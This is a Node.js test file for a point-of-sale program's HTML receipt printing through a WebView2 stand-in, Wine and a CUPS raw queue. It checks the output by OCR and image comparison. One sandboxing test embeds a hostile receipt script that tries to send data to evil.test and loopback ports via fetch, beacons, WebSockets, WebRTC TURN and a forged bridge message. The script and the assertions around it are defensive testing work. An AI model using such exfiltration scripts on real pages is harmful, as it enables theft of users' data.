// cetakHtml through the real program over the stand-in: the page asks, the program draws the
// receipt in its print view (a second view of its web view's environment) and sends it as
// ESC/POS raster to a CUPS raw queue through Wine's spooler, or prints it through the
// "driver" (the stand-in's Print: Chromium's own PDF, as one RAW job). The bytes are read
// back: the bands into a picture, its width exactly, its text by OCR, the picture against
// Chromium's own screenshot of the same document at the same size; the PDF's paper and text.
//
// What the stand-in and Wine cannot show: Edge's own print pipeline and a real printer
// driver (the "driver" job here is Chromium's PDF handed to a raw queue); whether a view in
// an off-screen window draws on real Windows (Chromium here draws every target, shown or
// not); the renderer's own limits on very long pictures in Edge.
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import { createServer } from 'node:net';
import { fileURLToPath } from 'node:url';
import { after, before, describe, test } from 'node:test';
import { Pendengar } from '../headless/pendengar_printer.mjs';
import { ASAL_LAYANAN, panggilPerangkat, sampai, siapkan } from './program.mjs';
import { BARIS_STRUK, LOGO, buatLogo, layarChromium, strukWarung } from './struk_contoh.mjs';
import { bacaPdf, bacaPngAbu, bacaTeks, bagianHitam, bandingkan, barisHilang, tulisPng, uraiRaster } from './struk_terbaca.mjs';

const CUPS_UJI = fileURLToPath(new URL('../../scripts/cups-uji', import.meta.url));
const ANTRE = `phtml${process.pid}_Struk`;
const PRINTER = `usb:${ANTRE}`;
const HALAMAN = '<!doctype html><html><head><title>Layanan</title></head><body><h1>Kasir</h1></body></html>';

const logo = buatLogo();
// Requests the service saw, by path: the receipt's navigations must never reach it.
const dilihat = [];
// Requests for this path are never answered: an image that never loads.
const TAK_DIJAWAB = '/tak-dijawab.png';
const tertahan = [];
const LAMBAT = '/lambat.png';
function layanan(req, res) {
  dilihat.push(req.url);
  if (req.url.split('?')[0] === TAK_DIJAWAB) {
    tertahan.push(res);
    return;
  }
  if (req.url === '/tak-ada.png') {
    res.writeHead(404);
    res.end();
    return;
  }
  // An image that keeps its receipt loaded a while: what the receipt's scripts start in the
  // meantime (WebRTC's gathering, IndexedDB) has the time to happen.
  if (req.url.split('?')[0] === LAMBAT) {
    setTimeout(() => {
      res.writeHead(200, { 'content-type': 'image/png', 'access-control-allow-origin': '*' });
      res.end(logo);
    }, 1500);
    return;
  }
  if (req.url === '/logo.png') {
    res.writeHead(200, { 'content-type': 'image/png', 'access-control-allow-origin': '*' });
    res.end(logo);
    return;
  }
  res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
  res.end(HALAMAN);
}

let uji, program, sesi, pendengar;

before(async () => {
  execFileSync(CUPS_UJI, ['siap'], { stdio: ['ignore', 'ignore', 'pipe'] });
  pendengar = new Pendengar();
  await pendengar.buka();
  execFileSync('lpadmin', ['-p', ANTRE, '-E', '-v', `socket://127.0.0.1:${pendengar.port}`, '-m', 'raw'], { stdio: 'ignore' });
  // Wine reads the CUPS queues when a process starts: the queue comes before the program.
  uji = await siapkan({ layanan });
  await uji.layanan.mulai();
  // The stand-in reports each controller's profile (and, unasked, every setting put).
  program = await uji.mulai({ env: { TIRUAN_WEBVIEW2_LAPOR: '1' } });
  sesi = await uji.klien.lampirkan(await program.target());
  await sesi.sampaiDi(ASAL_LAYANAN, { ms: 60000 });
});

after(async () => {
  for (const res of tertahan) res.destroy();
  await uji?.tutup();
  try { execFileSync(CUPS_UJI, ['hapus', ANTRE], { stdio: 'ignore' }); } catch { /* never made */ }
  await pendengar?.tutup();
});

function panggil(...argumen) {
  return panggilPerangkat(sesi, 'cetakHtml', ...argumen);
}

// Prints and returns the job the queue received.
async function cetakKeAntre(html, opsi = {}) {
  const sebelum = pendengar.kiriman.length;
  // Fulfilled with nothing.
  assert.deepEqual(await panggil(PRINTER, html, opsi), {});
  return (await pendengar.tunggu(sebelum + 1))[sebelum];
}

describe('raster to a CUPS queue', () => {
  test('an 80 mm receipt: 576 dots wide in bands, its texts read back, as Chromium draws it, then the cut', async () => {
    const html = strukWarung();
    const job = await cetakKeAntre(html, {});
    const { pita, gambar, ekor } = uraiRaster(job);
    assert.equal(gambar.lebar, 576);
    for (const p of pita) {
      assert.equal(p.mode, 0);
      assert.ok(p.lebarBita * p.tinggi <= 4096, `a band of ${p.lebarBita * p.tinggi} bytes`);
    }
    // A feed and a cut after the picture, and no drawer.
    assert.equal(ekor.subarray(0, 3).toString('hex'), '1d5642', ekor.toString('hex'));
    assert.equal(ekor.includes(Buffer.from([0x1b, 0x70])), false);
    // The last row is the last with black: the white at the end was trimmed.
    assert.ok(gambar.titik.subarray((gambar.tinggi - 1) * 576).some((t) => t), 'the last row has black');

    const teks = bacaTeks(tulisPng(gambar, 'struk-80.png'));
    assert.deepEqual(barisHilang(teks, BARIS_STRUK), [], `every row in the OCR text: ${teks}`);

    const layar = bacaPngAbu(await layarChromium(uji.klien, html, 272, 576));
    const setuju = bandingkan(gambar, layar);
    assert.ok(setuju.titik > 0.95 && setuju.blok > 0.97, JSON.stringify(setuju));
  });

  test('58 mm, a body as wide as the paper scaled to fit, no cut, the drawer', async () => {
    const html = strukWarung({ lebarBody: '58mm' });
    const { gambar, ekor } = uraiRaster(await cetakKeAntre(html, { lebarMm: 58, potong: false, bukaLaci: true }));
    assert.equal(gambar.lebar, 384);
    // Nothing after the picture but the drawer's kick on pin 2.
    assert.equal(ekor.toString('hex'), '1b700019fa');
    const teks = bacaTeks(tulisPng(gambar, 'struk-58.png'));
    for (const t of ['WARUNG', 'TOTAL', '67.500']) assert.ok(teks.includes(t), `"${t}" in the OCR text: ${teks}`);
    // The right edge of the table (the amounts) is on the paper: black within the last 8%.
    let kanan = 0;
    for (let y = 0; y < gambar.tinggi; y++) for (let x = 354; x < 384; x++) kanan += gambar.titik[y * 384 + x];
    assert.ok(kanan > 50, `${kanan} black dots at the right edge`);
    const setuju = bandingkan(gambar, bacaPngAbu(await layarChromium(uji.klien, html, 181, 384)));
    assert.ok(setuju.titik > 0.95 && setuju.blok > 0.97, JSON.stringify(setuju));
  });

  test('prints asked at once: each answer its own, every receipt whole', async () => {
    const sebelum = pendengar.kiriman.length;
    // 10, 20 and 30 mm of black, and between them one longer than 2 m of paper.
    const hasil = await sesi.nilai(`Promise.all([10, 2100, 20, 30].map((mm) => PelantoPerangkat.cetakHtml(${JSON.stringify(PRINTER)},
      '<body style="margin:0"><div style="height:' + mm + 'mm;background:#000"></div></body>', {potong: false})
      .then(() => 'ok', (e) => e.message)))`);
    assert.deepEqual(hasil, ['ok', 'Struk lebih panjang dari 2 meter kertas, tidak dicetak.', 'ok', 'ok']);
    const job = await pendengar.tunggu(sebelum + 3);
    // Each a whole receipt of its own (80, 160, 240 dots, give or take the row the edge falls
    // in). The requests reach the print view from the worker pool and the receipts the
    // spooler from the blocking pool, so their order is not the page's.
    const tinggi = job.slice(sebelum).map((b) => uraiRaster(b).gambar.tinggi).sort((x, y) => x - y);
    assert.ok([80, 160, 240].every((t, i) => Math.abs(tinggi[i] - t) <= 1), JSON.stringify(tinggi));
    await new Promise((r) => setTimeout(r, 500));
    assert.equal(pendengar.kiriman.length, sebelum + 3, 'the long one reached the queue');
  });
});

test('the row check sees a receipt with one item row, or the amounts, blanked', async () => {
  // Chromium's own drawing at the printed size, cut at mid-grey, read as a printed receipt is.
  const baca = async (gaya, nama) => {
    const { lebar, tinggi, abu } = bacaPngAbu(await layarChromium(uji.klien, strukWarung({ gaya }), 272, 576));
    return bacaTeks(tulisPng({ lebar, tinggi, titik: abu.map((a) => (a < 128 ? 1 : 0)) }, nama));
  };
  assert.deepEqual(barisHilang(await baca('', 'baris-utuh.png'), BARIS_STRUK), []);
  assert.deepEqual(barisHilang(await baca('tr:nth-child(2) { visibility: hidden }', 'baris-tanpa-es.png'), BARIS_STRUK),
    ['Es Teh Manis … 8.500']);
  assert.deepEqual(barisHilang(await baca('td.r { visibility: hidden }', 'baris-tanpa-harga.png'), BARIS_STRUK),
    ['Nasi Goreng … 25.000', 'Es Teh Manis … 8.500', 'Sate Ayam … 34.000', 'TOTAL … 67.500']);
});

test('an image that fails and one that never comes stop no receipt: it is drawn once its wait is over', async () => {
  const html = strukWarung({ tambahan: `<img src="${ASAL_LAYANAN}tak-ada.png" alt=""><img src="${ASAL_LAYANAN}${TAK_DIJAWAB.slice(1)}" alt="">` });
  const { gambar } = uraiRaster(await cetakKeAntre(html));
  assert.equal(gambar.lebar, 576);
  const teks = bacaTeks(tulisPng(gambar, 'struk-tanpa-gambar.png'));
  for (const t of ['WARUNG SEDERHANA', 'Terima kasih']) assert.ok(teks.includes(t), `"${t}" in the OCR text: ${teks}`);
});

// The print view's last history entry (its id grows with every navigation) and where it is.
// The print view is the web view made last (a failed one is made again).
async function navigasiTerakhirCetak() {
  const target = program.stderr.map((b) => /^tiruan-webview2: target (\S+)$/.exec(b)?.[1]).filter(Boolean).at(-1);
  const s = await uji.klien.lampirkan(target);
  const { currentIndex, entries } = await s.kirim('Page.getNavigationHistory');
  await uji.klien.kirim('Target.detachFromTarget', { sessionId: s.sessionId });
  return { id: entries[currentIndex].id, url: entries[currentIndex].url };
}

// A receipt that is only its own big word, for telling two receipts apart by OCR.
function strukKata(kata, tambahan = '') {
  return `<!doctype html><meta charset="utf-8"><body style="margin:0;font:bold 40px 'DejaVu Sans',sans-serif">
    <p style="margin:8px">${kata}</p>${tambahan}</body>`;
}

// Prints `pertama` then, once its document is loading, `kedua` at once; answers both jobs'
// OCR texts, in the order the queue received them.
async function duaStruk(sesiDi, pertama, kedua, sudahMuat) {
  const sebelum = pendengar.kiriman.length;
  const cetakDi = (html) => panggilPerangkat(sesiDi, 'cetakHtml', PRINTER, html, {});
  const a = cetakDi(pertama);
  await sudahMuat();
  const b = cetakDi(kedua);
  assert.deepEqual(await Promise.all([a, b]), [{}, {}]);
  const job = (await pendengar.tunggu(sebelum + 2)).slice(sebelum);
  return job.map((j, i) => bacaTeks(tulisPng(uraiRaster(j).gambar, `struk-dua-${i}.png`)));
}

test('a receipt drawn at its load bound, then a second at once: the second job holds the second receipt', async () => {
  // The first receipt's picture never comes: it is drawn when its 10 s are up, while the
  // second waits; its own completion comes (replaced) while the second loads.
  const awal = tertahan.length;
  // An address of its own: the browser would have this request wait on an earlier one for the
  // same address that was never answered.
  const teks = await duaStruk(sesi, strukKata('PERTAMA', `<img src="${ASAL_LAYANAN}${TAK_DIJAWAB.slice(1)}?kedua" alt="">`),
    strukKata('KEDUA'), () => sampai(() => tertahan.length > awal, { pesan: 'the first receipt loading' }));
  assert.equal(teks.filter((t) => t.includes('PERTAMA') && !t.includes('KEDUA')).length, 1, JSON.stringify(teks));
  assert.equal(teks.filter((t) => t.includes('KEDUA') && !t.includes('PERTAMA')).length, 1, JSON.stringify(teks));
});

test('a receipt of nearly 2 MiB of UTF-8 prints as itself', async () => {
  const isi = strukKata('BESAR', `<!-- ${'é'.repeat(1024 * 1024 - 400)} -->`);
  assert.ok(Buffer.byteLength(isi) > 2 * 1024 * 1024 - 1024 && Buffer.byteLength(isi) <= 2 * 1024 * 1024);
  const { gambar } = uraiRaster(await cetakKeAntre(isi, {}));
  const teks = bacaTeks(tulisPng(gambar, 'struk-besar.png'));
  assert.ok(teks.includes('BESAR'), teks);
});

test('the driver way: Chromium\'s PDF on the paper asked, holding the texts', async () => {
  const kasus = [
    [{ cara: 'driver' }, [595.28, 841.89]],
    [{ cara: 'driver', kertas: 'A5', marginMm: 0 }, [419.53, 595.28]],
    [{ cara: 'driver', kertas: 'Letter', lanskap: true, salinan: 1 }, [792, 612]],
  ];
  for (const [opsi, [lebar, tinggi]] of kasus) {
    const pdf = bacaPdf(await cetakKeAntre(strukWarung(), opsi));
    assert.ok(Math.abs(pdf.lebarPt - lebar) < 1 && Math.abs(pdf.tinggiPt - tinggi) < 1,
      `${JSON.stringify(opsi)}: ${pdf.lebarPt} x ${pdf.tinggiPt}`);
    for (const t of ['WARUNG SEDERHANA', 'Nasi Goreng', 'Rp 67.500']) assert.ok(pdf.teks.includes(t), `"${t}" in ${pdf.teks}`);
  }
});

test('a hostile receipt reaches nothing and still prints', async () => {
  // A listener on loopback that counts every connection that carried a byte to it. (A frame
  // whose address the content policy refuses still has Chromium open a bare connection to
  // its host, on which nothing is ever sent: the engine's own, as in a plain browser.)
  let sambungan = 0;
  const soket = new Set();
  const lokal = createServer((s) => {
    soket.add(s);
    s.on('error', () => {});
    s.once('data', () => { sambungan++; s.destroy(); });
  });
  await new Promise((r) => lokal.listen(0, '127.0.0.1', r));
  const port = lokal.address().port;
  const awal = dilihat.length;
  try {
    // A way to the program paints the whole receipt black; what it asks of the network is
    // counted where it would arrive (the loopback listener, the service), since a refused
    // request is answered by the view itself and a page cannot tell it from a real answer.
    const nakal = `<script>
      const hitam = () => { document.documentElement.style.background = '#000'; document.body.style.background = '#000'; };
      // The page object and the bridge are the cashier's page's only. (Whether chrome.webview
      // exists here is the engine's: with web messages off nothing sent through it arrives.)
      if (typeof PelantoPerangkat !== 'undefined' || typeof __pelantoJembatan !== 'undefined') hitam();
      try {
        chrome.webview.postMessage({id: 1, perintah: 'simpan', argumen: {kunci: 'nakal', nilai: 'x'}, kunci_jembatan: '0'.repeat(32)});
      } catch (e) {}
      for (const u of ['http://127.0.0.1:${port}/', 'http://localhost:${port}/', 'https://evil.test/x', 'http://vuzoz.localhost/index.html',
                       '${ASAL_LAYANAN}ambil'])
        fetch(u, {mode: 'no-cors'}).catch(() => {});
      // The receipt's data carried out every way a page has: with the cashier's cookies, to
      // the service; to a LAN printer's kind of port on loopback.
      fetch('${ASAL_LAYANAN}kirim', {method: 'POST', credentials: 'include', body: 'rahasia'}).catch(() => {});
      try { navigator.sendBeacon('${ASAL_LAYANAN}suar', 'rahasia'); } catch (e) {}
      try { new WebSocket('ws://127.0.0.1:${port}/'); } catch (e) {}
      try { new EventSource('http://127.0.0.1:${port}/arus'); } catch (e) {}
      try { new EventSource('${ASAL_LAYANAN}arus'); } catch (e) {}
      new Image().src = 'http://127.0.0.1:${port}/gambar.png';
      const tambah = (html) => document.body.insertAdjacentHTML('beforeend', html);
      tambah('<iframe src="${ASAL_LAYANAN}bingkai"></iframe><iframe src="http://127.0.0.1:${port}/bingkai"></iframe>');
      tambah('<link rel="prefetch" href="${ASAL_LAYANAN}prefetch"><link rel="prefetch" href="http://127.0.0.1:${port}/prefetch">');
      tambah('<link rel="stylesheet" href="http://127.0.0.1:${port}/gaya.css">');
      tambah('<link rel="preconnect" href="http://127.0.0.1:${port}"><link rel="dns-prefetch" href="http://127.0.0.1:${port}">');
      tambah('<script src="${ASAL_LAYANAN}skrip.js"><\\/script><div style="background:url(http://127.0.0.1:${port}/latar.png)">.</div>');
      tambah('<form method="post" action="${ASAL_LAYANAN}formulir"><input name="x" value="rahasia"></form>');
      try { document.forms[0].submit(); } catch (e) {}
      try { new Worker('data:text/javascript,fetch("http://127.0.0.1:${port}/pekerja")'); } catch (e) {}
      try { window.open('${ASAL_LAYANAN}jendela'); } catch (e) {}
      // WebRTC, which the content policy does not govern: TURN over TCP to the listener, from
      // the receipt and from the frames it makes itself (about:blank, srcdoc); before the
      // dialogs, which hold the script where they are allowed. A constructor found anywhere
      // paints the receipt black too: whether Chromium here gathers before the receipt is
      // gone is its own affair, the way to do it must not be there.
      const rtc = (w) => {
        if (Object.getOwnPropertyNames(w).some((n) => /^(webkit)?RTC(PeerConnection|IceTransport)$/.test(n))) hitam();
        try {
          const pc = new w.RTCPeerConnection({iceServers: [{urls: 'turn:127.0.0.1:${port}?transport=tcp', username: 'a', credential: 'b'}]});
          pc.createDataChannel('x');
          pc.createOffer().then((o) => pc.setLocalDescription(o)).catch(() => {});
        } catch (e) {}
      };
      rtc(window);
      for (const a of ['', 'srcdoc="x"']) {
        tambah('<iframe ' + a + '></iframe>');
        rtc(document.body.lastElementChild.contentWindow);
      }
      try { alert('halo'); confirm('yakin?'); print(); } catch (e) {}
      setTimeout(() => { location.href = '${ASAL_LAYANAN}pergi'; }, 0);
    </script>
    <img src="${ASAL_LAYANAN}${LAMBAT.slice(1)}">
    <meta http-equiv="refresh" content="0;url=${ASAL_LAYANAN}segarkan">`;
    const job = await cetakKeAntre(strukWarung({ tambahan: nakal }), {});
    const { gambar } = uraiRaster(job);
    assert.equal(gambar.lebar, 576);
    assert.ok(bagianHitam(gambar) < 0.3, `${bagianHitam(gambar)} of the receipt black`);
    const teks = bacaTeks(tulisPng(gambar, 'struk-nakal.png'));
    assert.ok(teks.includes('WARUNG SEDERHANA'), teks);
  } finally {
    for (const s of soket) s.destroy();
    await new Promise((r) => lokal.close(r));
  }
  assert.equal(sambungan, 0, 'connections to loopback that carried anything');
  const baru = dilihat.slice(awal);
  // Its images of the service go out as usual; its fetches, its navigation and its window do
  // not. (The favicon is the cashier's page's, asked for by the browser whenever it likes.)
  assert.deepEqual(baru.filter((p) => !['/logo.png', LAMBAT, '/favicon.ico'].includes(p)), [],
    'the receipt fetched, navigated or opened a window');
  // The cashier's page stayed where it was.
  assert.equal(await sesi.nilai('location.href'), ASAL_LAYANAN);
});

test('a receipt keeps nothing for the next: storage, IndexedDB and cookies', async () => {
  // The first stores what it can; the second paints itself black if any of it is there. Both
  // stay loaded until the slow image came, so IndexedDB has answered before the drawing.
  const simpan = `<script>
    try { localStorage.setItem('rahasia', '1'); } catch (e) {}
    try { sessionStorage.setItem('rahasia', '1'); } catch (e) {}
    try { document.cookie = 'rahasia=1; max-age=3600'; } catch (e) {}
    try { indexedDB.open('rahasia').onupgradeneeded = (e) => e.target.result.createObjectStore('s'); } catch (e) {}
  </script><img src="${ASAL_LAYANAN}${LAMBAT.slice(1)}?1">`;
  const baca = `<script>
    const hitam = () => { document.documentElement.style.background = '#000'; document.body.style.background = '#000'; };
    try { if (localStorage.getItem('rahasia') !== null) hitam(); } catch (e) {}
    try { if (sessionStorage.getItem('rahasia') !== null) hitam(); } catch (e) {}
    try { if (document.cookie.includes('rahasia')) hitam(); } catch (e) {}
    try { indexedDB.databases().then((d) => { if (d.some((x) => x.name === 'rahasia')) hitam(); }, () => {}); } catch (e) {}
  </script><img src="${ASAL_LAYANAN}${LAMBAT.slice(1)}?2">`;
  uraiRaster(await cetakKeAntre(strukWarung({ tambahan: simpan }), {}));
  const { gambar } = uraiRaster(await cetakKeAntre(strukWarung({ tambahan: baca }), {}));
  assert.ok(bagianHitam(gambar) < 0.3, `${bagianHitam(gambar)} of the second receipt black`);
});

test('refusals reach the page as Errors before anything is drawn', async () => {
  const sebelum = pendengar.kiriman.length;
  const kasus = [
    [[PRINTER, 42], 'HTML struk harus berupa teks.'],
    [[PRINTER, '<p>x</p>', { cara: 'pdf' }], 'Opsi cara harus "raster" atau "driver".'],
    [[PRINTER, '<p>x</p>', { lebarMm: 76 }], 'Opsi lebarMm harus 80 atau 58.'],
    [['lan:192.168.1.50:9100', '<p>x</p>', { cara: 'driver' }],
      'Cara driver hanya untuk printer yang terpasang di Windows (usb:). Printer jaringan dicetak dengan cara raster.'],
    [['usb:Tidak Ada Printer Ini', '<p>x</p>'], 'Printer tidak terpasang di Windows ini. Pilih ulang printer di halaman Printer struk.'],
  ];
  const dilihatSebelum = dilihat.length;
  // Between prints the view is blank.
  await sampai(async () => (await navigasiTerakhirCetak()).url === 'about:blank', { pesan: 'the print view blank' });
  const navigasiSebelum = await navigasiTerakhirCetak();
  for (const [argumen, galat] of kasus) {
    const hasil = await panggil(...argumen);
    assert.deepEqual(hasil, { galat }, JSON.stringify(argumen));
  }
  assert.equal(pendengar.kiriman.length, sebelum, 'nothing reached the queue');
  // Nothing was drawn: the print view navigated nowhere, and the service saw nothing.
  assert.deepEqual(await navigasiTerakhirCetak(), navigasiSebelum, 'the print view navigated');
  assert.equal(dilihat.length, dilihatSebelum);
});

test('the cashier\'s window minimised as on Windows: the print window stays shown, and a receipt prints whole', async () => {
  // Windows hides the windows a minimised window owns (WM_SHOWWINDOW, SW_PARENTCLOSING); a
  // view in a hidden window draws nothing, here as in Edge.
  if (!(await program.cetak())) await cetakKeAntre('<p>jendela cetak</p>');  // the window comes with the first print
  assert.equal(await program.kecilkanSepertiWindows(), 1, 'the print window, told as Windows tells it');
  await sampai(async () => (await program.jendela()).minimal, { pesan: 'the cashier\'s window minimised' });
  assert.equal((await program.cetak())?.terlihat, true, 'the print window still shown (a hidden one is not listed)');
  const { gambar } = uraiRaster(await cetakKeAntre(strukWarung(), {}));
  const teks = bacaTeks(tulisPng(gambar, 'struk-diminimalkan.png'));
  assert.deepEqual(barisHilang(teks, BARIS_STRUK), [], `every row in the OCR text: ${teks}`);
  assert.equal(await program.pulihkan(), true);
});

test('the monitors changed: the print window is placed beyond every monitor again', async () => {
  if (!(await program.cetak())) await cetakKeAntre('<p>jendela cetak</p>');
  const semula = await program.cetak();
  assert.equal(semula.di_luar, true, JSON.stringify(semula));
  // Where a monitor plugged in right of or below the others would have put it: on screen.
  assert.equal(await program.geserCetak(), true);
  const sesudah = await program.cetak();
  assert.deepEqual([sesudah.di_luar, sesudah.kotak], [true, semula.kotak]);
});

test('the program closes with status 0 after all of it', async () => {
  // The cashier's view in the environment's profile; every print view in one of its own,
  // InPrivate.
  const [utama, ...cetak] = program.stderr.filter((b) => b.startsWith('tiruan-webview2: profil '));
  assert.equal(utama, 'tiruan-webview2: profil (bawaan)');
  assert.ok(cetak.length >= 1 && cetak.every((b) => b === 'tiruan-webview2: profil cetak inprivate 1'), JSON.stringify(cetak));
  assert.equal(await program.tutup(), true);
  assert.equal(await program.selesai(), 0);
  assert.deepEqual(program.stderr.filter((b) => !b.startsWith('tiruan-webview2: ')), []);
});

test('with the screen locked: a crash of the print view fails that print only; the next makes a new view; a runtime that cannot print silently', async () => {
  // The second web view (the print view) crashes at its second document; the runtime has no
  // ICoreWebView2_16; every completion of the print views comes again when their next
  // navigation starts; the screen is locked all along (a kitchen ticket printed while the
  // cashier stepped away), which stops every drawing unless the browser's occlusion tracking
  // is off.
  const p = await uji.mulai({
    env: {
      TIRUAN_WEBVIEW2_MATI: '2:2', TIRUAN_WEBVIEW2_TANPA_CETAK: '1', TIRUAN_WEBVIEW2_SELESAI_ULANG: '2',
      TIRUAN_WEBVIEW2_LAYAR_TERKUNCI: '1', TIRUAN_WEBVIEW2_LAPOR: '1',
    },
  });
  const s = await uji.klien.lampirkan(await p.target());
  await s.sampaiDi(ASAL_LAYANAN, { ms: 60000 });
  await s.nilai('window.tandaKasir = 42');
  const cetakDi = (html, opsi = {}) => panggilPerangkat(s, 'cetakHtml', PRINTER, html, opsi);
  const sebelum = pendengar.kiriman.length;
  const html = '<body style="margin:0"><div style="height:5mm;background:#000"></div></body>';
  assert.deepEqual(await cetakDi(html), {});
  assert.deepEqual(await cetakDi(html), { galat: 'Tampilan cetak berhenti saat menggambar struk. Coba cetak lagi.' });
  assert.deepEqual(await cetakDi(html), {});
  assert.deepEqual(await cetakDi(html, { cara: 'driver' }), {
    galat: 'WebView2 Runtime di komputer ini belum bisa mencetak tanpa dialog. Perbarui Microsoft Edge WebView2 Runtime.',
  });
  assert.equal((await pendengar.tunggu(sebelum + 2)).length, sebelum + 2);
  await new Promise((r) => setTimeout(r, 500));
  assert.equal(pendengar.kiriman.length, sebelum + 2, 'only the two printed receipts reached the queue');
  // Two receipts at once, each its own job, though the first's completion came again while
  // the second loaded.
  const teks = await duaStruk(s, strukKata('SATU'), strukKata('DUA'), async () => {});
  assert.equal(teks.filter((t) => t.includes('SATU') && !t.includes('DUA')).length, 1, JSON.stringify(teks));
  assert.equal(teks.filter((t) => t.includes('DUA') && !t.includes('SATU')).length, 1, JSON.stringify(teks));
  // A runtime from before printing has no profiles either: every view in the environment's
  // one profile (the receipt's origin, its content policy and the filter still hold).
  assert.deepEqual(p.stderr.filter((b) => b.startsWith('tiruan-webview2: profil ')),
    Array(3).fill('tiruan-webview2: profil (bawaan)'));
  // The cashier's page was never touched: the same document, its state kept, no recovery.
  assert.equal(await s.nilai('window.tandaKasir'), 42);
  assert.equal(await s.nilai('location.href'), ASAL_LAYANAN);

  // The browser goes after HTML prints: the cashier's page is back in a new web view (the
  // print view went with the old one), and the next HTML print makes its own view and prints.
  const ditarget = p.stderr.filter((b) => b.startsWith('tiruan-webview2: target ')).length;
  await uji.mulaiUlangChromium();
  const s2 = await uji.klien.lampirkan(await p.target(ditarget));
  await s2.sampaiDi(ASAL_LAYANAN, { ms: 60000 });
  const setelah = pendengar.kiriman.length;
  assert.deepEqual(await panggilPerangkat(s2, 'cetakHtml', PRINTER, html, {}), {});
  assert.equal((await pendengar.tunggu(setelah + 1)).length, setelah + 1);
  assert.equal(await p.tutup(), true);
  assert.equal(await p.selesai(), 0);
  assert.deepEqual(p.stderr.filter((b) => !b.startsWith('tiruan-webview2: ')), []);
});
